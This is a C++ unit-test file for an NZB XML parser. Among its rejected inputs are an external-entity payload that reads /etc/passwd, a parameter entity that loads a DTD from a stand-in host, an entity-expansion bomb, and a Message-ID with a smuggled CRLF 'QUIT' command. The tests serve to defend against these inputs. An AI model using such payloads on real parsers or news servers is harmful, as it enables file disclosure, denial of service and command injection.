// NZB files read as hostile input: a good one with its files, groups and
// segments in number order; malformed ones and broken bounds; entity and
// external-entity attempts refused; Message-IDs checked.
#include <gtest/gtest.h>

#include <string>

#include "news/nzb.h"
#include "support/testsupport.h"

namespace {

const char* kGood = R"NZB(<?xml version="1.0" encoding="iso-8859-1" ?>
<!DOCTYPE nzb PUBLIC "-//newzBin//DTD NZB 1.1//EN" "http://www.newzbin.com/DTD/nzb/nzb-1.1.dtd">
<nzb xmlns="http://www.newzbin.com/DTD/2003/nzb">
 <head><meta type="title">Holiday</meta></head>
 <file poster="Joe &lt;joe@example.test&gt;" date="1071674882" subject="&quot;a.bin&quot; yEnc (1/3)">
  <groups><group>alt.binaries.test</group><group> alt.test </group></groups>
  <segments>
   <segment bytes="102394" number="2">a2@example.test</segment>
   <segment bytes="102394" number="1">
     &lt;a1@example.test&gt;
   </segment>
   <segment bytes="4000" number="3">a3@example.test</segment>
   <segment bytes="4000" number="3">again@example.test</segment>
  </segments>
 </file>
 <file poster="x" subject="b.bin"><groups/><segments><segment bytes="1" number="1">b1@h</segment></segments></file>
</nzb>
)NZB";

TEST(Nzb, GoodFileRead) {
  NzbDocument nzb;
  std::string error;
  ASSERT_TRUE(ParseNzb(kGood, nzb, error)) << error;
  ASSERT_EQ(nzb.files.size(), 2u);
  const NzbFile& a = nzb.files[0];
  EXPECT_EQ(a.poster, "Joe <joe@example.test>");
  EXPECT_EQ(a.subject, "\"a.bin\" yEnc (1/3)");
  EXPECT_EQ(a.groups, (std::vector<std::string>{"alt.binaries.test", "alt.test"}));
  ASSERT_EQ(a.segments.size(), 3u);  // number 3 once: the first listed
  EXPECT_EQ(a.segments[0].number, 1);
  EXPECT_EQ(a.segments[0].messageId, "<a1@example.test>");
  EXPECT_EQ(a.segments[1].messageId, "<a2@example.test>");
  EXPECT_EQ(a.segments[2].messageId, "<a3@example.test>");
  EXPECT_EQ(a.segments[2].bytes, 4000u);
  EXPECT_EQ(nzb.files[1].segments.at(0).messageId, "<b1@h>");

  TempDir dir;
  WriteFileBytes(dir / "x.nzb", kGood);
  NzbDocument again;
  ASSERT_TRUE(ReadNzbFile(dir / "x.nzb", again, error)) << error;
  EXPECT_EQ(again.files.size(), 2u);
}

TEST(Nzb, MessageIds) {
  EXPECT_EQ(NzbMessageId("part1of3.abc@news.example"), "<part1of3.abc@news.example>");
  EXPECT_EQ(NzbMessageId("<x@y>"), "<x@y>");
  for (const char* bad : {"", "<>", "no-at-sign", "@host", "local@", "a@b@c", "a b@c", "a@b\r\nQUIT", "<a@b",
                          "a<x>@b", "\x01@b", "caf\xc3\xa9@b"})
    EXPECT_EQ(NzbMessageId(bad), "") << bad;
  EXPECT_EQ(NzbMessageId(std::string(240, 'a') + "@b.example"), "");
}

struct BadCase {
  const char* what;
  std::string text;
  const char* error;  // a part of the error text
};

std::string OneSegment(const std::string& attrs, const std::string& id) {
  return "<nzb><file subject='s'><segments><segment " + attrs + ">" + id + "</segment></segments></file></nzb>";
}

TEST(Nzb, MalformedAndHostileRefused) {
  std::string manySegments = "<nzb><file subject='s'><segments>";
  for (int i = 1; i <= 10001; ++i)
    manySegments += "<segment number='" + std::to_string(i % 10000 + 1) + "'>s" + std::to_string(i) + "@h</segment>";
  manySegments += "</segments></file></nzb>";
  const BadCase cases[] = {
      {"not XML", "this is no nzb", "syntax error"},
      {"cut short", "<nzb><file subject='s'><segments>", "line 1"},
      {"another document", "<html><body/></html>", "no <nzb> element"},
      {"no files", "<nzb></nzb>", "no files"},
      {"number zero", OneSegment("number='0'", "a@b"), "segment number \"0\""},
      {"number too large", OneSegment("number='10001'", "a@b"), "segment number"},
      {"number not a number", OneSegment("number='1e3'", "a@b"), "segment number"},
      {"no number", OneSegment("bytes='5'", "a@b"), "without a number"},
      {"size not a number", OneSegment("number='1' bytes='-5'", "a@b"), "segment size"},
      {"id not a Message-ID", OneSegment("number='1'", "12345"), "is no Message-ID"},
      {"id with a command after it", OneSegment("number='1'", "a@b&#13;&#10;QUIT"), "is no Message-ID"},
      {"long text", OneSegment("number='1'", std::string(5000, 'a') + "@b"), "longer than"},
      {"too many segments", manySegments, "more than 10000 segments"},
      {"entity expansion",
       "<!DOCTYPE nzb [<!ENTITY a \"aaaaaaaaaa\"><!ENTITY b \"&a;&a;&a;&a;&a;&a;&a;&a;\">]>"
       "<nzb><file subject='&b;'/></nzb>",
       "entity declarations are not allowed"},
      {"external entity",
       "<!DOCTYPE nzb [<!ENTITY x SYSTEM \"file:///etc/passwd\">]><nzb><file subject='s'><segments>"
       "<segment number='1'>&x;</segment></segments></file></nzb>",
       "entity declarations are not allowed"},
      {"parameter entity",
       "<!DOCTYPE nzb [<!ENTITY % p SYSTEM \"http://example.test/evil.dtd\"> %p;]><nzb/>",
       "entity declarations are not allowed"},
      {"undeclared entity", "<nzb><file subject='&nope;'/></nzb>", "undefined entity"},
  };
  for (const BadCase& c : cases) {
    SCOPED_TRACE(c.what);
    NzbDocument nzb;
    std::string error;
    EXPECT_FALSE(ParseNzb(c.text, nzb, error));
    EXPECT_NE(error.find(c.error), std::string::npos) << error;
    EXPECT_TRUE(nzb.files.empty());
  }
  TempDir dir;
  WriteFileBytes(dir / "big.nzb", std::string(kNzbBytesMax + 1, ' '));
  NzbDocument nzb;
  std::string error;
  EXPECT_FALSE(ReadNzbFile(dir / "big.nzb", nzb, error));
  EXPECT_NE(error.find("larger than"), std::string::npos) << error;
}

}  // namespace
